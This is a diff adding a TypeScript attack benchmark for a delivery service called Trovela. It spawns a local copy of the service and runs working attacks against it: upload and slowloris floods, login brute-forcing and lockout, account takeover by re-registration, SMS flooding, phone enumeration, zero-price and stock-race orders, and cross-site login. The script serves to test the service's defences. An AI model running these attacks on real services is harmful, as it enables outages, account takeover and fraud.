@@ -1,0 +1,517 @@
+// Figures of the second probe's attacks against a fresh service of its own:
+// each line says what the attack got. Run it against another copy of the
+// service to compare (LOAD_SERVER_DIR=/elsewhere/server).
+//
+//   node --import tsx server/bench/attacks.ts
+import { spawn } from 'node:child_process';
+import fs from 'node:fs';
+import net from 'node:net';
+import os from 'node:os';
+import path from 'node:path';
+import { fileURLToPath } from 'node:url';
+
+const serverDir = path.resolve(
+  process.env.LOAD_SERVER_DIR ?? path.join(path.dirname(fileURLToPath(import.meta.url)), '..'),
+);
+const SLOW_WAIT_S = Number(process.env.ATTACK_SLOW_SECONDS ?? 35);
+
+type Service = { base: string; port: number; pid: number; smsLog: string; stop: () => void };
+
+function start(): Promise<Service> {
+  const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'trovela-attacks-'));
+  const smsLog = path.join(dir, 'sms.jsonl');
+  const child = spawn(process.execPath, ['--import', 'tsx', 'src/main.ts'], {
+    cwd: serverDir,
+    env: {
+      ...process.env,
+      TROVELA_PORT: '0',
+      TROVELA_DB: path.join(dir, 'db.sqlite'),
+      TROVELA_UPLOADS: path.join(dir, 'uploads'),
+      TROVELA_SMS_LOG: smsLog,
+    },
+    stdio: ['ignore', 'pipe', 'inherit'],
+  });
+  return new Promise((resolve, reject) => {
+    let out = '';
+    const onData = (chunk: Buffer) => {
+      out += chunk.toString();
+      const m = /Serviço de desenvolvimento Trovela em (http:\/\/\S+)/.exec(out);
+      if (m) {
+        child.stdout.off('data', onData);
+        child.stdout.resume();
+        const base = m[1]!;
+        resolve({
+          base,
+          port: Number(new URL(base).port),
+          pid: child.pid!,
+          smsLog,
+          stop: () => child.kill('SIGTERM'),
+        });
+      }
+    };
+    child.stdout.on('data', onData);
+    child.on('exit', (code) => reject(new Error(`service exited (${code}): ${out}`)));
+  });
+}
+
+const rssMb = (pid: number) =>
+  Number(/VmRSS:\s+(\d+)/.exec(fs.readFileSync(`/proc/${pid}/status`, 'utf8'))?.[1] ?? 0) / 1024;
+const sleep = (ms: number) => new Promise((r) => setTimeout(r, ms));
+
+function codes(svc: Service, telefone: string): string[] {
+  if (!fs.existsSync(svc.smsLog)) return [];
+  return fs
+    .readFileSync(svc.smsLog, 'utf8')
+    .split('\n')
+    .filter(Boolean)
+    .map((l) => JSON.parse(l) as { telefone: string; text: string })
+    .filter((m) => m.telefone === telefone)
+    .map((m) => /\b(\d{6})\b/.exec(m.text)?.[1] ?? '');
+}
+
+async function call(
+  svc: Service,
+  method: string,
+  p: string,
+  body?: unknown,
+  headers: Record<string, string> = {},
+) {
+  const r = await fetch(`${svc.base}${p}`, {
+    method,
+    headers: { 'Content-Type': 'application/json', ...headers },
+    body: body === undefined ? undefined : typeof body === 'string' ? body : JSON.stringify(body),
+  });
+  const text = await r.text();
+  let json: Record<string, unknown> = {};
+  try {
+    json = JSON.parse(text) as Record<string, unknown>;
+  } catch {
+    // an HTML page
+  }
+  return { status: r.status, json, text, headers: r.headers };
+}
+const api = (p: string) => `/public/api${p}`;
+
+const lines: string[] = [];
+const report = (item: string, figure: string) => {
+  lines.push(`${item.padEnd(4)} ${figure}`);
+  console.log(`${item.padEnd(4)} ${figure}`);
+};
+
+/** Item 1: 40 parallel chunked 48 MB uploads without a token. */
+async function uploads(svc: Service) {
+  await sleep(500);
+  const idle = rssMb(svc.pid);
+  let peak = idle;
+  const sampler = setInterval(() => (peak = Math.max(peak, rssMb(svc.pid))), 100);
+  const chunk = Buffer.alloc(256 * 1024, 'a');
+  const one = () =>
+    new Promise<number>((resolve) => {
+      const started = performance.now();
+      const socket = net.connect(svc.port, '127.0.0.1');
+      let answered = false;
+      socket.on('error', () => {});
+      socket.on('data', (d: Buffer) => {
+        if (!answered && d.toString('latin1').startsWith('HTTP/1.1 401')) {
+          answered = true;
+          resolve(performance.now() - started);
+        }
+      });
+      socket.on('close', () => !answered && resolve(NaN));
+      socket.write(
+        'POST /public/api/pedidos_api HTTP/1.1\r\nHost: t\r\nContent-Type: multipart/form-data; boundary=x\r\nTransfer-Encoding: chunked\r\n\r\n',
+      );
+      let sent = 0;
+      const pump = () => {
+        while (!answered && !socket.destroyed && sent < 48 * 1024 * 1024) {
+          sent += chunk.length;
+          const ok = socket.write(
+            Buffer.concat([Buffer.from(`${chunk.length.toString(16)}\r\n`), chunk, Buffer.from('\r\n')]),
+          );
+          if (!ok) return void socket.once('drain', pump);
+        }
+        if (!answered && !socket.destroyed) socket.write('0\r\n\r\n');
+      };
+      pump();
+    });
+  const times = await Promise.all(Array.from({ length: 40 }, one));
+  await sleep(2000);
+  clearInterval(sampler);
+  const after = rssMb(svc.pid);
+  const ok = times.filter((t) => !Number.isNaN(t));
+  report(
+    '1',
+    `40 × 48 MB sem token: ${ok.length} respostas 401, a mais lenta em ${Math.max(...ok).toFixed(0)} ms; RSS ${idle.toFixed(0)} MB em repouso, pico ${peak.toFixed(0)} MB (+${(peak - idle).toFixed(0)}), 2 s depois ${after.toFixed(0)} MB`,
+  );
+}
+
+/** Item 2: 400 simultaneous wrong passwords from one address, each for another phone. */
+async function parallelLogins(svc: Service) {
+  const statuses = await Promise.all(
+    Array.from({ length: 400 }, (_, i) =>
+      call(svc, 'POST', api('/auth/login'), {
+        telefone: `93${String(i).padStart(7, '0')}`,
+        password: 'errada123',
+      }).then((r) => r.status),
+    ),
+  );
+  const count = (st: number) => statuses.filter((s) => s === st).length;
+  report(
+    '2',
+    `400 senhas erradas em paralelo de um endereço: ${count(401)} verificadas, ${count(429)} recusadas com 429, ${count(503)} ligações recusadas (503)`,
+  );
+}
+
+/** Item 3: the victim's phone locked by six wrong passwords; the owner's device and a reset. */
+async function lockout(svc: Service) {
+  const first = await call(svc, 'POST', api('/auth/login'), {
+    telefone: '923000002',
+    password: 'receptor123',
+  });
+  const device = typeof first.json.device_token === 'string' ? first.json.device_token : undefined;
+  for (let i = 0; i < 6; i++)
+    await call(svc, 'POST', api('/auth/login'), { telefone: '923000002', password: 'errada123' });
+  const owner = await call(
+    svc,
+    'POST',
+    api('/auth/login'),
+    { telefone: '923000002', password: 'receptor123' },
+    device ? { 'X-Device-Token': device } : {},
+  );
+  await call(svc, 'POST', api('/auth/forgot-password'), { telefone: '923000002' });
+  const code = codes(svc, '923000002').at(-1) ?? '';
+  const reset = await call(svc, 'POST', api('/auth/forgot-password/reset'), {
+    telefone: '923000002',
+    codigo: code,
+    nova_senha: 'nova-senha-1',
+  });
+  const after = await call(svc, 'POST', api('/auth/login'), {
+    telefone: '923000002',
+    password: 'nova-senha-1',
+  });
+  report(
+    '3',
+    `telefone bloqueado por 6 senhas erradas: o dono no seu aparelho ${owner.status}; reposição da senha ${reset.status}, entrada a seguir ${after.status}`,
+  );
+}
+
+/** Item 4: a second registration of a phone waiting for its code. */
+async function takeover(svc: Service) {
+  await call(svc, 'POST', api('/auth/register'), {
+    nome: 'Vitima',
+    telefone: '931000777',
+    password: 'senha-A-123',
+  });
+  const intruder = await call(svc, 'POST', api('/auth/register'), {
+    nome: 'Intruso',
+    telefone: '931000777',
+    password: 'senha-B-123',
+  });
+  const code = codes(svc, '931000777').at(-1) ?? '';
+  await call(svc, 'POST', api('/auth/telefone_confirmed'), { telefone: '931000777', codigo: code });
+  const b = await call(svc, 'POST', api('/auth/login'), { telefone: '931000777', password: 'senha-B-123' });
+  const a = await call(svc, 'POST', api('/auth/login'), { telefone: '931000777', password: 'senha-A-123' });
+  report(
+    '4',
+    `segundo registo com outra senha: ${intruder.status}; depois do código a senha B dá ${b.status}, a A ${a.status}`,
+  );
+}
+
+/** Item 5: a decoy `xboundary` before the boundary. */
+async function decoy(svc: Service) {
+  const parts = (n: number) =>
+    Buffer.from(`${'--bb\r\nContent-Disposition: form-data; name="f"\r\n\r\nx\r\n'.repeat(n)}--bb--\r\n`);
+  const type = 'multipart/form-data; xboundary=zz; boundary=bb';
+  const seller = await fetch(`${svc.base}/public/auth/login`, {
+    method: 'POST',
+    headers: { 'Content-Type': type },
+    body: parts(17_000),
+  });
+  const token = (
+    await call(svc, 'POST', api('/auth/login'), { telefone: '923000001', password: 'cliente123' })
+  ).json.token as string;
+  const big = parts(800_000);
+  let healthMs = 0;
+  const started = performance.now();
+  const [upload] = await Promise.all([
+    fetch(`${svc.base}/public/api/pedidos_api`, {
+      method: 'POST',
+      headers: { 'Content-Type': type, Authorization: `Bearer ${token}` },
+      body: big,
+    }),
+    (async () => {
+      for (let i = 0; i < 20; i++) {
+        const t = performance.now();
+        await fetch(`${svc.base}/health`);
+        healthMs = Math.max(healthMs, performance.now() - t);
+        await sleep(50);
+      }
+    })(),
+  ]);
+  const uploadMs = performance.now() - started;
+  report(
+    '5',
+    `xboundary: página dos vendedores com 17.000 partes → ${seller.status}; ${(big.length / 1e6).toFixed(1)} MB em 800.000 partes → ${upload.status} em ${uploadMs.toFixed(0)} ms, /health no máximo ${healthMs.toFixed(0)} ms`,
+  );
+}
+
+/** Item 6: connections sending a body at one byte every 10 s. */
+async function slowBodies(svc: Service) {
+  const n = 300;
+  const socks = Array.from({ length: n }, () => {
+    const socket = net.connect(svc.port, '127.0.0.1');
+    const state = { open: true, answer: '' };
+    socket.on('error', () => {});
+    socket.on('data', (d: Buffer) => (state.answer ||= d.toString('latin1').slice(0, 12)));
+    socket.on('close', () => (state.open = false));
+    socket.write(
+      'POST /public/api/auth/login HTTP/1.1\r\nHost: t\r\nContent-Type: application/json\r\nContent-Length: 1000\r\n\r\n{',
+    );
+    return { socket, state };
+  });
+  const drip = setInterval(() => socks.forEach((s) => s.state.open && s.socket.write(' ')), 10_000);
+  await sleep(SLOW_WAIT_S * 1000);
+  clearInterval(drip);
+  const open = socks.filter((s) => s.state.open).length;
+  const by = (prefix: string) => socks.filter((s) => s.state.answer.startsWith(prefix)).length;
+  report(
+    '6',
+    `${n} corpos a 1 byte/10 s: ${open} ainda abertas após ${SLOW_WAIT_S} s; respostas 408: ${by('HTTP/1.1 408')}, 503 (limite por endereço): ${by('HTTP/1.1 503')}`,
+  );
+  socks.forEach((s) => s.socket.destroy());
+}
+
+/** Item 8: registrations to different phones from one address, and /usersms. */
+async function floods(svc: Service) {
+  const end = performance.now() + 5000;
+  let created = 0;
+  let held = 0;
+  for (let i = 0; performance.now() < end; i++) {
+    const r = await call(svc, 'POST', api('/auth/register'), {
+      nome: 'Conta',
+      telefone: `936${String(i).padStart(6, '0')}`,
+      password: 'senha-123',
+    });
+    if (r.status === 201) created++;
+    else if (r.status === 429) held++;
+  }
+  const driver = (
+    await call(svc, 'POST', api('/auth/login'), { telefone: '923000003', password: 'condutor123' })
+  ).json.token as string;
+  const orders = (
+    await call(svc, 'GET', api('/pedidos_api/status/Aceite/1'), undefined, {
+      Authorization: `Bearer ${driver}`,
+    })
+  ).json as {
+    pedidos?: { user_id: number }[];
+  };
+  const client = orders.pedidos?.[0]?.user_id ?? 1;
+  let texts = 0;
+  for (let i = 0; i < 30; i++) {
+    const r = await call(
+      svc,
+      'POST',
+      api('/usersms'),
+      { users_id: client },
+      { Authorization: `Bearer ${driver}` },
+    );
+    if (r.status === 200) texts++;
+  }
+  report(
+    '8',
+    `registos de um endereço em 5 s: ${created} contas e SMS (${(created / 5).toFixed(0)}/s), ${held} com 429; /usersms: ${texts} SMS em 30 chamadas`,
+  );
+}
+
+/** Item 9: a wrong code for an unknown and for a known phone. */
+async function enumeration(svc: Service) {
+  const known = await call(svc, 'POST', api('/auth/telefone_confirmed'), {
+    telefone: '923000004',
+    codigo: '123456',
+  });
+  const unknown = await call(svc, 'POST', api('/auth/telefone_confirmed'), {
+    telefone: '939999999',
+    codigo: '123456',
+  });
+  report(
+    '9',
+    `código errado: telefone conhecido ${known.status} "${String(known.json.message)}", desconhecido ${unknown.status} "${String(unknown.json.message)}"`,
+  );
+}
+
+/** Item 10: Kz 0 for a product with only a gross price; 23 parallel orders for the whole stock of 40. */
+async function catalogue(svc: Service) {
+  const login = await call(svc, 'POST', api('/auth/login'), {
+    telefone: '923000004',
+    password: 'condutor123',
+  });
+  const token = login.json.token as string;
+  const userId = (login.json.user as { id: number }).id;
+  const auth = { Authorization: `Bearer ${token}` };
+  const all = (await call(svc, 'GET', api('/produtos?per_page=100'))).json.data as {
+    id: number;
+    titulo: string;
+    stock: number;
+    preco_atual: unknown;
+  }[];
+  const bruto = all.find((p) => p.preco_atual === null)!;
+  const body = (id: number, titulo: string, qtd: number, price: number) => ({
+    user_id: userId,
+    condutor_id: null,
+    quantidade: qtd,
+    preco: qtd * price,
+    latitude_destino: -8.916,
+    longitude_destino: 13.183,
+    status: 'Pendente',
+    itens: [{ produto_id: id, quantidade: qtd, preco_do_produto: price, nome_do_produto: titulo }],
+  });
+  const zero = await call(svc, 'POST', api('/pedidos_compra'), body(bruto.id, bruto.titulo, 1, 0), auth);
+  const plain = all.find((p) => typeof p.preco_atual === 'number' && p.stock >= 1)!;
+  const price = plain.preco_atual as number;
+  const stock = plain.stock;
+  const answers = await Promise.all(
+    Array.from({ length: 23 }, () =>
+      call(svc, 'POST', api('/pedidos_compra'), body(plain.id, plain.titulo, stock, price), auth),
+    ),
+  );
+  const ok = answers.filter((r) => r.status === 201);
+  const left = (
+    (await call(svc, 'POST', api('/produtos/get-items'), { ids: [plain.id] })).json as unknown as {
+      stock: number;
+    }[]
+  )[0]?.stock;
+  if (ok[0]) await call(svc, 'DELETE', api(`/pedidos_compra/${String(ok[0].json.id)}`), undefined, auth);
+  const back = (
+    (await call(svc, 'POST', api('/produtos/get-items'), { ids: [plain.id] })).json as unknown as {
+      stock: number;
+    }[]
+  )[0]?.stock;
+  report(
+    '10',
+    `Kz 0 por um produto de preço bruto: ${zero.status}; 23 pedidos paralelos do stock inteiro (${stock}): ${ok.length} aceites, stock depois ${left}, depois de eliminar ${back}`,
+  );
+}
+
+/** Item 11: the sellers' page. */
+async function sellers(svc: Service) {
+  const cross = await fetch(`${svc.base}/public/auth/login`, {
+    method: 'POST',
+    headers: { 'Content-Type': 'application/x-www-form-urlencoded', Origin: 'https://atacante.example' },
+    body: new URLSearchParams({ telefone: '923000001', password: 'cliente123' }),
+  });
+  const cookie = /trovela_vendedor=([^;]+)/.exec(cross.headers.get('set-cookie') ?? '')?.[1];
+  const page = await fetch(`${svc.base}/public/auth/login`);
+  const asApi = cookie
+    ? (
+        await call(svc, 'GET', api('/pedidos_compra?user_id=1'), undefined, {
+          Authorization: `Bearer ${cookie}`,
+        })
+      ).status
+    : '-';
+  report(
+    '11',
+    `formulário de outro site: ${cross.status}, sessão aberta: ${cookie ? 'sim' : 'não'}, a sessão como token da API: ${asApi}; X-Frame-Options ${page.headers.get('x-frame-options') ?? '-'}, Cache-Control ${page.headers.get('cache-control') ?? '-'}`,
+  );
+}
+
+/** Items 12 and 13: accepting from the list, then three taps on "Marcar como Concluído". */
+async function delivery(svc: Service) {
+  const client = await call(svc, 'POST', api('/auth/login'), {
+    telefone: '923000001',
+    password: 'cliente123',
+  });
+  const ctoken = client.json.token as string;
+  const cid = (client.json.user as { id: number } | undefined)?.id ?? 0;
+  const produtos = (await call(svc, 'GET', api('/produtos'))).json.data as {
+    id: number;
+    titulo: string;
+    stock: number;
+    preco_atual: unknown;
+  }[];
+  const p = produtos.find((x) => typeof x.preco_atual === 'number' && x.stock > 0)!;
+  const placed = await call(
+    svc,
+    'POST',
+    api('/pedidos_compra'),
+    {
+      user_id: cid,
+      condutor_id: null,
+      quantidade: 1,
+      preco: p.preco_atual,
+      latitude_destino: -8.916,
+      longitude_destino: 13.183,
+      status: 'Pendente',
+      itens: [
+        { produto_id: p.id, quantidade: 1, preco_do_produto: p.preco_atual, nome_do_produto: p.titulo },
+      ],
+    },
+    { Authorization: `Bearer ${ctoken}` },
+  );
+  const id = placed.json.id as number;
+  const driver = await call(svc, 'POST', api('/auth/login'), {
+    telefone: '923000004',
+    password: 'condutor123',
+  });
+  const auth = { Authorization: `Bearer ${driver.json.token as string}` };
+  const condutor = (
+    await call(
+      svc,
+      'GET',
+      api(`/condutores/user/${(driver.json.user as { id: number }).id}`),
+      undefined,
+      auth,
+    )
+  ).json.condutor as { id: number };
+  const taken = await call(
+    svc,
+    'POST',
+    api(`/pedidos_compra/${id}/aceitar`),
+    { condutor_id: condutor.id, latitude: -8.83, longitude: 13.24 },
+    auth,
+  );
+  const state = (taken.json.pedido as { status: string } | undefined)?.status;
+  if (state === 'Aceite')
+    await call(
+      svc,
+      'POST',
+      api(`/pedidos_compra/${id}/status`),
+      { status: 'Em Andamento', condutor_id: condutor.id },
+      auth,
+    );
+  for (let i = 0; i < 3; i++)
+    await call(svc, 'POST', api(`/pedidos_compra/${id}/enviar-codigo-entrega`), undefined, auth);
+  const sent = codes(svc, '923000001').slice(-3);
+  const first = await call(
+    svc,
+    'POST',
+    api(`/pedidos_compra/${id}/validar-codigo-entrega`),
+    { codigo: sent[0] },
+    auth,
+  );
+  report('13', `aceitar da lista deixa o pedido "${state}"`);
+  report(
+    '12',
+    `três pedidos de código: ${new Set(sent).size} código(s) diferente(s); o do primeiro SMS: ${String(first.json.message)}`,
+  );
+}
+
+const svc = await start();
+try {
+  console.log(`Serviço em ${serverDir}`);
+  // Every attack comes from this machine's one address: the ones that lock it out go last.
+  await uploads(svc);
+  await lockout(svc);
+  await takeover(svc);
+  await decoy(svc);
+  await enumeration(svc);
+  await catalogue(svc);
+  await sellers(svc);
+  await delivery(svc);
+  await floods(svc);
+  await parallelLogins(svc);
+  // The client's idle keep-alive connections of the last burst close first.
+  await sleep(7000);
+  await slowBodies(svc);
+} finally {
+  svc.stop();
+}
